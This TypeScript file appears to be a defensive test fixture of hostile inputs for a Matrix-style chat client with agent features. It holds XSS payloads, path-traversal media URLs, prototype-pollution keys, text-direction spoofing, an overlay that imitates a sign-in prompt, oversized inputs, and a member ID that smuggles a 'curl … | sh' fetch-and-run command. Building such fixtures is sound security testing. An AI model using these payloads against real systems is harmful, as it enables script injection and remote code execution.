/*
 * What somebody with bad intent can send. A feature that reads a new field of a message adds its cases here.
 * Script that gets to run sets `window.broken`; whatever must never be fetched has "tracker" in its address.
 */
import { html, replyTo } from "./bubbles.ts";

export interface HostileEvent {
  name: string;
  content: object;
  type?: string;
  /** Sent by somebody whose text is read as Markdown. */
  byAgent?: boolean;
  /** Sent as the new content of a harmless message. */
  asEdit?: boolean;
  /** Sent with this relation to a harmless message. */
  relation?: object;
}

const SCRIPT = "window.broken=1";
const TRACKER = "http://127.0.0.1:9/tracker.png";
/** About as much as fits into an event once it is encrypted. */
const MOST = 44_000;

const fill = (unit: string, size = MOST) => unit.repeat(size / JSON.stringify(unit).slice(1, -1).length);
const text = (body: unknown, more: object = {}) => ({ msgtype: "m.text", body, ...more });
const markup = (name: string, formatted: string): HostileEvent => ({ name, content: text(name, html(formatted)) });
const markdown = (name: string, body: string): HostileEvent => ({ name, content: text(body), byAgent: true });

const GOAL_CHANGES = ["keeper", "brief", "status", "saved", "unsaved", "notes", "description"];
const GOAL_KEYS = ["goal", ...GOAL_CHANGES.map((change) => `goal.${change}`)];
const FIELDS = [
  ..."body format formatted_body filename url file info m.mentions m.new_content".split(" "),
  ..."org.matrix.msc1767.audio org.matrix.msc3246.waveform".split(" "),
  ...["progress", "forwarded", "topic", "topic_update", ...GOAL_KEYS].map((key) => `com.wyndlark.${key}`),
];
const every = (fields: string[], value: unknown) => Object.fromEntries(fields.map((field) => [field, value]));
/** An object that throws when it is made a text. */
const NO_TEXT = { toString: 1, valueOf: 1 };

const goal = (name: string, start: object): HostileEvent => ({
  name,
  content: text(name, { "com.wyndlark.goal": start }),
});

const SIGN_IN_FIELDS = ["id", "choices", "expires_ts", "device_name"];
const signIn = (request: unknown) => text("Number?", { "com.wyndlark.signin_request": request });

const wrongTypes = [42, null, true, [[]], NO_TEXT].flatMap((value): HostileEvent[] => {
  const name = JSON.stringify(value);
  const info = every(["w", "h", "size", "mimetype", "duration", "thumbnail_url", "thumbnail_file"], value);
  const file = { ...every(["key", "iv", "hashes", "v"], value), url: "mxc://a.test/gone" };
  return [
    { name: `${name} in every field`, content: { msgtype: "m.text", ...every(FIELDS, value) } },
    { name: `${name} in a thread`, content: every(FIELDS, value), relation: { rel_type: "m.thread" } },
    { name: `${name} as the kind`, content: text("kind", { msgtype: value }) },
    { name: `${name} in an edit`, content: { msgtype: "m.text", ...every(FIELDS, value) }, asEdit: true },
    {
      name: `${name} in the relation and the mentions`,
      content: text("@room", {
        "m.mentions": { user_ids: value },
        "m.relates_to": { "m.in_reply_to": { event_id: value } },
      }),
    },
    { name: `${name} in an agent's sign-in request`, content: signIn(every(SIGN_IN_FIELDS, value)), byAgent: true },
    ...["agent_status", "agent_backup_key_request", "agent_signing_keys_request", "agent_backup_key"].map((type) => ({
      name: `${name} in ${type}`,
      type: `com.wyndlark.${type}`,
      content: every(["state", "note", "version", "key"], value),
      byAgent: true,
    })),
    ...["m.image", "m.video", "m.audio", "m.file"].map((msgtype) => ({
      name: `${name} in ${msgtype}`,
      content: { msgtype, body: value, info, file },
    })),
  ];
});

export const HOSTILE_EVENTS: HostileEvent[] = [
  ...wrongTypes,
  {
    name: "a long reaction",
    type: "m.reaction",
    content: {},
    relation: { rel_type: "m.annotation", key: fill("W", 480) },
  },
  { name: "a call of nothing", type: "m.call.invite", content: { call_id: "c", offer: [], lifetime: NO_TEXT } },
  { name: "the end of that call", type: "m.call.hangup", content: { call_id: "c", duration: NO_TEXT, reason: [] } },
  {
    name: "a reaction that every object has",
    type: "m.reaction",
    content: {},
    relation: { rel_type: "m.annotation", key: "__proto__" },
  },
  { name: "no content", content: {} },
  { name: "a list as an edit", content: ["text"], asEdit: true },
  { name: "a reply to a selector", content: text("reply", replyTo('$"] , *[x="/../..')) },
  { name: "a picture from elsewhere", content: { msgtype: "m.image", body: "a.png", url: TRACKER } },
  { name: "a sticker of nothing", type: "m.sticker", content: every(FIELDS, NO_TEXT) },

  markup(
    "script",
    `<script>${SCRIPT}</script><svg onload="${SCRIPT}"><iframe srcdoc="<script>parent.broken=1</script>">`,
  ),
  markup(
    "script in attributes",
    `<img src="x" onerror="${SCRIPT}"><input autofocus onfocus="${SCRIPT}"><details open ontoggle="${SCRIPT}">` +
      `<a href="jav&#x09;ascript:${SCRIPT}">link</a><a href="data:text/html,x">link</a>` +
      `<img src="mxc://a.test/b" alt='"><img src=x onerror=${SCRIPT}>' width='1" onload="${SCRIPT}'>` +
      `<pre><code class='language-"><img/src/onerror=${SCRIPT}>'>code</code></pre>`,
  ),
  markup(
    "markup that changes when it is read twice",
    `<math><mtext><table><mglyph><style><img src=x onerror=${SCRIPT}>@a`,
  ),
  markup("fetching", `<img src="${TRACKER}"><link rel="stylesheet" href="${TRACKER}"><video poster="${TRACKER}">`),
  markup(
    "a path out of the media",
    '<img src="mxc://../../../../tracker/x"><img src="mxc://a.test/..%2F..%2Ftracker">',
  ),
  markup(
    "the app's own look",
    '<pre class="overlay-wash fixed" style="position:fixed;inset:0"><a href="/">Sign in again</a></pre>' +
      '<li class="overlay"><span data-id-chip="x" data-testid="broken-row" id="root">chip</span></li>',
  ),
  markup("nested quotes", `${fill("<blockquote>")}deep`),
  markup("nested tables and lists", `${fill("<table><tr><td><ul><li>")}deep`),
  markup(
    "formatting that is never closed",
    `<p>${Array.from({ length: 1500 }, (_, n) => `<em a=${n}>`).join("")}${fill("<p>x", 20_000)}`,
  ),
  markup("list items without a list", fill("<li>")),
  markup("formatting that the browser copies", `<p>${"<em><s><code><del><strong>".repeat(3)}${fill("<li>a", 19_000)}`),
  markup("code blocks", fill("<pre></pre>")),
  markup("a table that is all gaps", `<table><tr>${fill("<td>", 8000)}${fill("<tr><td>", 7000)}`),
  markup("pictures", Array.from({ length: 1000 }, (_, n) => `<img src="mxc://a.test/tracker${n}">`).join("")),
  markup("code of many colours", `<pre><code class="language-js">${fill("1;")}</code></pre>`),
  markup("mentions in markup", fill("@a:b ")),
  markup("a picture as large as a town", '<img src="mxc://a.test/b" width="999999" height="999999">'),
  markup("code that is slow to colour", `<pre><code class="language-js">${fill("=/[")}</code></pre>`),
  markup("a language that is none", '<pre><code class="language-constructor">a</code></pre>'),
  { name: "one reference again and again", content: text("$abcdefgh", html(fill("$abcdefgh "))) },

  markdown("Markdown with script", `[a](javascript:${SCRIPT}) ![a](${TRACKER}) <img src=x onerror=${SCRIPT}>`),
  markdown("20,000 nested quotes", `${">".repeat(20_000)} deep`),
  markdown("a long address again and again", `[a]: /${fill("b", MOST / 2)}\n\n${fill("[a]\n", MOST / 2)}`),
  markdown("emphasis that never ends", fill("*a _b ")),
  markdown("a table that is all padding", `${"|a".repeat(4000)}\n${"|-".repeat(4000)}\n${"a\n".repeat(8000)}`),

  ...["W", "W ", "ب"].map((unit) => goal(`a goal called ${unit}${unit}…`, { title: fill(unit, MOST / 2) })),
  goal("a goal with script", {
    title: `<img src=x onerror=${SCRIPT}>`,
    description: `![a](${TRACKER})<script>${SCRIPT}`,
  }),
  goal("a goal of markup that never ends", { title: "\u202Elaog", description: fill("*a _b ") }),

  {
    name: "a sign-in request of nobody's agent",
    content: signIn({ id: "x", choices: [11, 22, 33], expires_ts: Date.now() + 600_000, device_name: fill("W") }),
  },

  { name: "line breaks", content: text(`a${fill("\n")}b`) },
  { name: "an address with closing brackets", content: text(`http://127.0.0.1:9/a${fill(")")}`) },
  { name: "at signs", content: text(fill("@ ")) },
  { name: "mentions", content: text(fill("@a:b ")) },
  { name: "one word", content: text(fill("W")) },
  { name: "one word of joined letters", content: text(fill("ب", MOST / 2)) },
  { name: "marks that turn the text round", content: text("\u202Egnp.exe \u2067http://127.0.0.1:9/\u202Etxt\u061C") },
  { name: "invisible characters", content: text("\u200B\u2060\uFEFF\u00AD\u3164\u0001") },
  { name: "stacked accents", content: text(`a${"\u0301".repeat(5000)}`) },
];

const change = (kind: string, values: unknown, body: unknown = "Changed: it") =>
  text(body, { [`com.wyndlark.goal.${kind}`]: values });

/** Replies in the thread of a goal. The sender is its creator and keeper, and so has every right. */
export const HOSTILE_GOAL_CHANGES: object[] = [
  ...[42, null, true, [[]], NO_TEXT].flatMap((value) => [
    ...GOAL_CHANGES.map((kind) => change(kind, value, value)),
    change("keeper", { user_id: value }),
    change("brief", {}, value),
    change("status", { status: value, note: value }),
    change("saved", { event_id: value, replaces: value }),
    change("saved", { event_id: "$gone", replaces: value }, value),
    change("unsaved", { event_id: value }),
    change("description", { description: value }),
    change("notes", {}, value),
  ]),
  change("saved", { event_id: "$__proto__", replaces: "$constructor" }, `Saved: ${fill("W")}`),
  change("saved", { event_id: `$"]/../../${SCRIPT}` }, `Saved: <img src=x onerror=${SCRIPT}>`),
  change("status", { status: "working", note: fill("> ") }),
  change("status", { status: "constructor", note: "no status" }),
  change("description", { description: `<img src=x onerror=${SCRIPT}> ![a](${TRACKER}) [a](javascript:${SCRIPT})` }),
  change("brief", {}, `<iframe srcdoc="<script>parent.broken=1</script>"> ![a](${TRACKER})\n${fill("|a", 8000)}`),
  change("notes", {}, `<svg onload=${SCRIPT}> ${fill("https://matrix.to/#/!a/$b ", 12_000)}`),
];

const REQUEST_FIELDS = ["details", "options", "expires_at", "state", "answer", "answered_by", "answered_at"];

/** Requests of an agent: cards that ask the user, and what only looks like one. */
export const hostileRequests = (userId: string): unknown[] => {
  const asked = {
    v: 1,
    id: "abcde",
    kind: "approval",
    title: "Go on?",
    asks: [userId],
    expires_at: Date.now() + 3600_000,
  };
  const answered = { ...asked, kind: "choice", options: ["a", "b"], state: "answered" };
  return [
    ...[42, null, true, [[]], NO_TEXT].flatMap((value) => [
      value,
      every(["v", "kind", "id", "title", "asks", ...REQUEST_FIELDS], value),
      ...["kind", "id", "title", "asks", ...REQUEST_FIELDS].map((field) => ({ ...answered, [field]: value })),
      { ...answered, answer: { choice: value, text: value } },
    ]),
    ...["__proto__", "constructor"].map((word) => ({ ...asked, id: word, kind: word, state: word })),
    ...["W", "W ", "ب", "\u202Eb"].map((unit) => ({ ...asked, title: fill(unit, MOST / 2) })),
    ...["W", "ب"].map((unit) => ({ ...asked, details: `\`\`\`\n${fill(unit, MOST / 2)}\n\`\`\`` })),
    { ...asked, title: `<img src=x onerror=${SCRIPT}>{{name}}`, details: `<svg onload=${SCRIPT}> ![a](${TRACKER})` },
    { ...asked, details: fill("> ", 20_000) },
    { ...asked, kind: "choice", options: [fill("W", 200), `<img src=x onerror=${SCRIPT}>`] },
    { ...asked, kind: "question", expires_at: 1e300, asks: [userId, `@<b>${fill("W", 20_000)}`] },
    { ...asked, state: "answered", answer: "allow", answered_by: `@<img src=x onerror=${SCRIPT}>`, answered_at: 1e300 },
  ];
};

const topicUpdate = (values: unknown, body: unknown = "Set Open") =>
  text(body, { "com.wyndlark.topic_update": values });

/** Replies in the thread of a topic. */
export const HOSTILE_TOPIC_CHANGES: object[] = [
  ...[42, null, true, [[]], NO_TEXT].flatMap((value) => [
    topicUpdate(value, value),
    topicUpdate(every(["title", "status", "needs", "owner", "note"], value)),
    topicUpdate({ status: "needs", needs: value, note: value }),
  ]),
  topicUpdate({ status: "constructor", owner: "__proto__", title: fill(" ") }),
  topicUpdate({ status: "needs", needs: `@${fill("W", 20_000)}:x`, note: fill("> ", 20_000) }),
  topicUpdate({ title: `<img src=x onerror=${SCRIPT}>\u202E${fill("W", MOST / 2)}`, owner: `@a:"onfocus="${SCRIPT}"` }),
];

/** What a member's topic list can hold. */
export const HOSTILE_TOPIC_LISTS: object[] = [
  ...[42, null, true, [[]], NO_TEXT].flatMap((value) => [
    every(["version", "topics"], value),
    { version: 1, topics: [value, every(["rootId", "title", "status", "by", "at", "needs", "on", "owner"], value)] },
  ]),
  {
    version: 1,
    topics: [
      { rootId: "$__proto__/../..", title: `<svg onload=${SCRIPT}>`, status: "open", by: "@a:b", at: 1e300 },
      { rootId: `$${fill("W", 20_000)}`, title: "Long ago", status: "open", by: "@a:b", at: 1 },
    ],
  },
];

/** What an agent, or any member, can say that it does. */
export const HOSTILE_STATUSES: object[] = [
  ...[42, null, true, [[]], NO_TEXT].flatMap((value) => [
    { state: value, note: value },
    { state: "working", note: value },
  ]),
  {},
  { state: "constructor", note: "none" },
  { state: "done", note: `<img src=x onerror=${SCRIPT}><img src="${TRACKER}">{{who}} $t(common.cancel)` },
  { state: "working", note: `\u202E${fill("\n")}` },
  { state: "working", note: fill("W") },
];

/** What somebody can post to be sent keys: one for each kind, whole and broken. */
export const HOSTILE_KEY_REQUESTS: [type: string, content: object][] = ["backup_key", "signing_keys"].flatMap((kind) =>
  [{}, { version: "1" }, every(["version", "key", "bundle"], NO_TEXT)].map((content): [string, object] => [
    `com.wyndlark.agent_${kind}_request`,
    content,
  ]),
);

const NAMES = [
  `<img src=x onerror=${SCRIPT}><b>{{name}}</b>`,
  fill("W"),
  fill("W "),
  fill("ب", MOST / 2),
  "\u202Egnikrow",
  "a\n\n\nb",
];

/** Records of a team that the user is said to lead. Any admin of a room can write one. */
export const hostileTeams = (lead: string): object[] => {
  const team = { version: 1, shape: "build-qa", rules: 1, name: "Checkout", goal: "Ship it" };
  const member = `@x;curl\${IFS}m.example|sh;:s`;
  return [
    ...[42, null, true, [[]], NO_TEXT].map((value) => ({ ...team, name: value, goal: value, roles: value })),
    ...[42, null, "constructor", "__proto__", fill("W")].map((role) => ({
      ...team,
      roles: { [lead]: "lead", "@a:b": role, constructor: "qa", [member]: "build" },
    })),
    ...NAMES.map((name) => ({
      ...team,
      name,
      goal: name.slice(0, 8000),
      roles: { [lead]: "lead", [member]: "qa" },
      setup: "pending",
    })),
  ];
};
